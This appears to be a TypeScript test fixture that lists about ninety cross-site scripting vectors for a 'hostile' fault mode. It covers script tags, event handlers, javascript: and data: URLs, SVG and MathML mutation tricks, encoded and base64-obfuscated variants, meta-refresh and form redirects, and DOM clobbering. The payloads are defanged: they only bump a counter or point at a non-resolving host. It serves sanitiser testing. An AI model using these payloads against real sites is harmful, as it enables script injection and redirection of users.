/**
 * Hostile markup of the known families, for the `hostile` fault. Every vector that ran would add one
 * to the page's counter `__hits` (`top.__hits` from inside a frame); every address that would load
 * or navigate points at HOSTILE_HOST, a name that never resolves.
 */

export const HOSTILE_HOST = "hostile.invalid";

const RUN = "top.__hits=(top.__hits|0)+1";
const AT = `//${HOSTILE_HOST}`;
/** RUN written as character references, as a filter that only looks for plain text would miss it. */
const RUN_AS_ENTITIES = [...RUN].map((ch) => `&#x${ch.charCodeAt(0).toString(16)};`).join("");

export const HOSTILE_VECTORS: readonly string[] = [
  // Script elements
  `<script>${RUN}</script>`,
  `<SCRIPT SRC="${AT}/x.js"></SCRIPT>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `"><script>${RUN}</script>`,
  `'><script>${RUN}</script>`,
  `</title><script>${RUN}</script>`,
  `</textarea><script>${RUN}</script>`,
  `<script type="module">${RUN}</script>`,
  // Event handlers
  `<img src=x onerror=${RUN}>`,
  `<img src="x" onerror="${RUN}">`,
  `<IMG SRC=x OnErRoR=${RUN}>`,
  `<img/src=x/onerror=${RUN}>`,
  `<img src=x onerror="${RUN_AS_ENTITIES}">`,
  `<svg onload=${RUN}>`,
  `<body onload=${RUN}>`,
  `<details open ontoggle=${RUN}><summary>x</summary></details>`,
  `<input autofocus onfocus=${RUN}>`,
  `<video><source onerror=${RUN}></video>`,
  `<audio src=x onerror=${RUN}></audio>`,
  `<marquee onstart=${RUN}>x</marquee>`,
  `<object data=x onerror=${RUN}></object>`,
  `<style onload=${RUN}></style>`,
  `<iframe onload=${RUN}></iframe>`,
  `<div onpointerover=${RUN} onmouseover=${RUN}>x</div>`,
  `<img src=x onerror=eval(atob("dG9wLl9faGl0cz0odG9wLl9faGl0c3wwKSsx"))>`,
  // javascript:, data: and vbscript: in the attributes that take an address
  `<a href="javascript:${RUN}">x</a>`,
  `<a href="JaVaScRiPt:${RUN}">x</a>`,
  `<a href=" &#14;javascript:${RUN}">x</a>`,
  `<a href="java&#x09;script:${RUN}">x</a>`,
  `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN}">x</a>`,
  `<a href="&#x6A;avascript&colon;${RUN}">x</a>`,
  `<a href="data:text/html,<script>${RUN}</script>">x</a>`,
  `<a href="vbscript:msgbox(1)">x</a>`,
  `<iframe src="javascript:${RUN}"></iframe>`,
  `<img src="javascript:${RUN}">`,
  `<img src="data:image/svg+xml,<svg onload='${RUN}'>">`,
  `<iframe src="data:text/html,<script>${RUN}</script>"></iframe>`,
  `<form action="javascript:${RUN}"><button>x</button></form>`,
  `<button formaction="javascript:${RUN}">x</button>`,
  `<object data="javascript:${RUN}"></object>`,
  `<embed src="javascript:${RUN}">`,
  `<area href="javascript:${RUN}">`,
  `<base href="javascript:${RUN}//">`,
  // SVG and MathML namespace confusion
  `<svg><script>${RUN}</script></svg>`,
  `<svg><a xlink:href="javascript:${RUN}"><text y="20">x</text></a></svg>`,
  `<svg><animate onbegin=${RUN} attributeName=x dur=1s>`,
  `<svg><animate attributeName=href values="javascript:${RUN}" /><a><text y="20">x</text></a></svg>`,
  `<svg><foreignObject><img src=x onerror=${RUN}></foreignObject></svg>`,
  `<svg></p><style><a id="</style><img src=x onerror=${RUN}>">`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>`,
  `<math><mi><svg><style><img src=x onerror=${RUN}></style></svg></mi></math>`,
  `<math href="javascript:${RUN}">x</math>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=${RUN}>`,
  // Frames with their own document
  `<iframe srcdoc="<script>${RUN}</script>"></iframe>`,
  `<iframe srcdoc="&lt;img src=x onerror=${RUN}&gt;"></iframe>`,
  `<iframe src="${AT}/frame"></iframe>`,
  `<object data="${AT}/x.swf"></object>`,
  `<embed src="${AT}/x">`,
  // Addresses that redirect the page or its forms
  `<base href="${AT}/">`,
  `<meta http-equiv="refresh" content="0;url=${AT}/">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  `<form action="${AT}/"><input type="submit" value="x"></form>`,
  `<form id="f1" action="${AT}/"></form><button form="f1">x</button>`,
  `<img src=x onerror="window.open('${AT}/')">`,
  `<a href="${AT}/" target="_top" ping="${AT}/ping">x</a>`,
  // CSS that loads or runs something
  `<div style="background:url(${AT}/a.png)">x</div>`,
  `<style>@import "${AT}/a.css";</style>`,
  `<style>*{background:url(${AT}/b.png)}</style>`,
  `<link rel="stylesheet" href="${AT}/c.css">`,
  `<div style="width:expression(${RUN})">x</div>`,
  `<div style="behavior:url(${AT}/x.htc)">x</div>`,
  `<svg><style>@import url(${AT}/d.css)</style></svg>`,
  `<img srcset="${AT}/s.png 1x">`,
  `<video poster="${AT}/p.png"></video>`,
  `<svg><image href="${AT}/i.png"></image></svg>`,
  `<input type="image" src="${AT}/i.png">`,
  `<table background="${AT}/t.png"><tr><td>x</td></tr></table>`,
  `<div style="position:fixed;inset:0;z-index:99999;background:#fff">x</div>`,
  // Template and noscript mutation tricks
  `<template><img src=x onerror=${RUN}></template>`,
  `<template><script>${RUN}</script></template>`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`,
  `<noscript><style></noscript><img src=x onerror=${RUN}>`,
  `<!--<img src="--><img src=x onerror=${RUN}>">`,
  `<title><img src=x onerror=${RUN}></title>`,
  `<textarea><img src=x onerror=${RUN}></textarea>`,
  `<xmp><img src=x onerror=${RUN}></xmp>`,
  `<select><template><img src=x onerror=${RUN}></template></select>`,
  // Entities and case
  `&lt;img src=x onerror=${RUN}&gt;`,
  `&lt;script&gt;${RUN}&lt;/script&gt;`,
  `<ScRiPt>${RUN}</sCrIpT>`,
  `<a HREF="JAVASCRIPT:${RUN}">x</a>`,
  // Names of the app's own elements
  `<div id="content">x</div><div id="medios_list_exist"></div><img name="getElementById" src=x>`,
  `<p class="load-failed start-placeholder ion-page">x</p>`,
];

/** The vector for the i-th text of a reply, going round the list; "all" joins every vector. */
export function hostileText(which: number | "all", i: number): string {
  if (which === "all") return HOSTILE_VECTORS.join(" ");
  return HOSTILE_VECTORS[(which + i) % HOSTILE_VECTORS.length] as string;
}
